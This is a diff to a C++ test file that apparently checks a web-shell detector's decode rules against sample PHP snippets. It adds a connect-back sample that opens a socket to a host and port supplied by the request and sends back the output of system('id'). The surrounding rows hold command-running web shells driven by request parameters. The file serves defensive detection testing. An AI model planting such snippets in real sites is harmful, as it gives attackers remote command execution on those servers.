@@ -188,6 +188,9 @@ TEST_F(ShippedDecodeRulesTest, GatedShellsAreRecognisedByWhatTheyPrint) {
       // a command through a COM object, which this build lacks
       {"<?php $s = new COM('WScript.Shell'); $s->Run('cmd /c ' . $_REQUEST['x'], 0);", "php_decoded_command_request",
        RTYPE_BLACK},
+      // a connect-back: the host and port come from the request
+      {"<?php $s = fsockopen($_POST['ip'], $_POST['port']); if ($s) fputs($s, system('id'));",
+       "php_decoded_connect_request", RTYPE_SUSP},
       // a command in a function nobody calls
       {"<?php function act() { system($_GET['c']); } echo 'nothing';", "php_decoded_command_request", RTYPE_BLACK},
   };
